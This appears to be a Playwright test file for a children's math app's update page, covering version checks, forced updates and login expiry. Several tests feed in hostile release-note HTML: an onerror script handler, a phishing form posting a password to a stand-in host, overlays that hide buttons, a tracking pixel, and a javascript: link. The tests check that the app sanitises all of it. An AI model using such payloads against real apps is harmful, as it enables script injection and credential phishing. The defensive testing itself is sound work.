import { test, expect, pageStack, preStore, stored, topPage, API } from './fixtures'

const LOGIN = '/pages/login_page/login_page'
const UPDATE = '/pages/app_update_page/app_update_page'
// the picture comes from the app's own server, so it stays, without its handler
const NOTES = `<p>修复：第1&2关 <b>#3号</b>题，提速 50%</p><br>更多<img src="${API}/files/none.png" onerror="window.__pwned=1">`

test('the version check sends the installed version; the same version opens nothing', async ({ page, standIn }) => {
  await page.goto('/')
  await expect.poll(async () => (await standIn.log('/api/appVersion/last')).length).toBe(1)
  const [check] = await standIn.log('/api/appVersion/last')
  expect(check!.query).toMatchObject({ version: '1.0.0', name: 'Qorin数学', system: 'android' })
  await expect.poll(() => pageStack(page)).toEqual([LOGIN])
})

test('a different version opens the update page with the notes intact', async ({ page, standIn, context }) => {
  const pkg = `${API}/files/qorin-math-1.0.1.apk`
  await standIn.state({ app_versions: [{ id: 2, version: '1.0.1', description: NOTES, package: pkg, is_force: 0 }] })
  await page.goto('/')
  await expect.poll(() => pageStack(page)).toEqual([LOGIN, UPDATE])
  const notes = topPage(page).locator('[data-test="update-notes"]')
  await expect(notes).toContainText('修复：第1&2关 #3号题，提速 50%')
  await expect(notes).toContainText('更多')
  // the server's rich text is sanitised
  await expect(notes.locator('b')).toHaveText('#3号')
  expect(await notes.locator('img').evaluateAll((els) => els.map((e) => e.getAttribute('onerror')))).toEqual([null])
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
  // the login page shows through
  await expect(page.locator(`.page-host[data-page="${LOGIN}"]`)).toBeVisible()

  const popup = context.waitForEvent('page')
  await topPage(page).getByText('立即更新').click()
  expect((await popup).url()).toBe(pkg)

  await topPage(page).getByText('暂不更新').click()
  await expect.poll(() => pageStack(page)).toEqual([LOGIN])
})

test('a forced update stays on the back key', async ({ page, standIn }) => {
  await standIn.state({ app_versions: [{ id: 2, version: '2.0.0', description: '必须更新', package: 'https://dl.example.invalid/q.apk', is_force: 1 }] })
  await page.goto('/')
  await expect.poll(() => pageStack(page)).toEqual([LOGIN, UPDATE])
  await expect(topPage(page).getByText('暂不更新')).toHaveCount(0)
  await page.goBack().catch(() => {})
  // the app has taken the back key once it has put its guard entry back
  await page.waitForFunction(() => (history.state as { qorin?: string } | null)?.qorin === 'guard')
  await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))))
  await expect(topPage(page).getByText('必须更新')).toBeVisible()
  expect(await pageStack(page)).toEqual([LOGIN, UPDATE])
})

test('a 22018 reply forgets the login and relaunches the login page', async ({ page, standIn }) => {
  await standIn.fault({ path: '/api/appVersion/last', code: 22018, msg: '登录过期', hold: true })
  await preStore(page, {
    app_login_token: 'stale-token',
    app_user_data: { id: 11, nickname: '小明' },
    app_main_bgc_img: 'apple_trees_1_1.png',
    app_select_subject_1: { id: 135, category_text: '一年级上册' },
    app_select_subject_2: { id: 140 },
    app_select_subject_module: 2,
  })
  await page.goto('/')
  const login = page.locator(`.page-host[data-page="${LOGIN}"]`)
  await expect(login).toHaveCount(1)
  const firstUid = await login.getAttribute('data-uid')
  await standIn.release()
  await expect(page.getByText('请先登录 / 登录过期')).toBeVisible()
  for (const key of ['app_login_token', 'app_user_data', 'app_main_bgc_img']) expect(await stored(page, key)).toBeUndefined()
  // a fresh login page, alone on the stack
  await expect.poll(() => login.getAttribute('data-uid')).not.toBe(firstUid)
  expect(await pageStack(page)).toEqual([LOGIN])
  expect(await stored(page, 'app_select_subject_1')).toEqual({ id: 135, category_text: '一年级上册' })
  expect(await stored(page, 'app_select_subject_2')).toEqual({ id: 140 })
  expect(await stored(page, 'app_select_subject_module')).toBe(2)
})

test('hostile release notes cannot hide, cover, phish or take away the update page', async ({ page, standIn, context }) => {
  const hostile = [
    '<style>.update-page__btn{display:none!important}</style>',
    '<link rel="stylesheet" href="https://elsewhere.example/x.css">',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">覆盖</div>',
    '<div class="van-overlay" style="z-index:99999">遮罩</div>',
    '<form action="https://elsewhere.example/steal"><input type="password" name="pwd"><button>确认</button></form>',
    '<img src="http://elsewhere.example/track.png">',
    '<a href="https://example.org/help">帮助</a> <a href="javascript:window.__pwned=1">点我</a>',
  ].join('')
  await standIn.state({ app_versions: [{ id: 2, version: '1.0.1', description: hostile, package: `${API}/files/q.apk`, is_force: 0 }] })
  const outside: string[] = []
  await context.route(/elsewhere\.example|example\.org/, (route) => {
    outside.push(route.request().url())
    return route.abort()
  })
  await page.goto('/')
  await expect.poll(() => pageStack(page)).toEqual([LOGIN, UPDATE])
  const top = topPage(page)
  const notes = top.locator('[data-test="update-notes"]')
  await expect(notes).toContainText('帮助')
  await expect(notes.locator('form, input, style, link, img')).toHaveCount(0)

  // the page's own buttons are the topmost element at their centres
  for (const sel of ['[data-test="update-install"]', '[data-test="update-later"]']) {
    const btn = top.locator(sel)
    await expect(btn).toBeVisible()
    const hit = await btn.evaluate((el) => {
      const r = el.getBoundingClientRect()
      const at = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
      return !!at && (at === el || el.contains(at))
    })
    expect(hit, sel).toBe(true)
  }

  // a link opens a window of its own and leaves the app where it was
  const link = notes.getByText('帮助')
  await expect(link).toHaveAttribute('target', '_blank')
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer')
  const popup = context.waitForEvent('page')
  await link.click()
  await popup
  await notes.getByText('点我').click()
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
  expect(page.url()).not.toContain('example')
  // nothing was fetched from elsewhere while the notes showed
  expect(outside.filter((u) => !u.includes('example.org/help'))).toEqual([])

  await top.getByText('暂不更新').click()
  await expect.poll(() => pageStack(page)).toEqual([LOGIN])
})
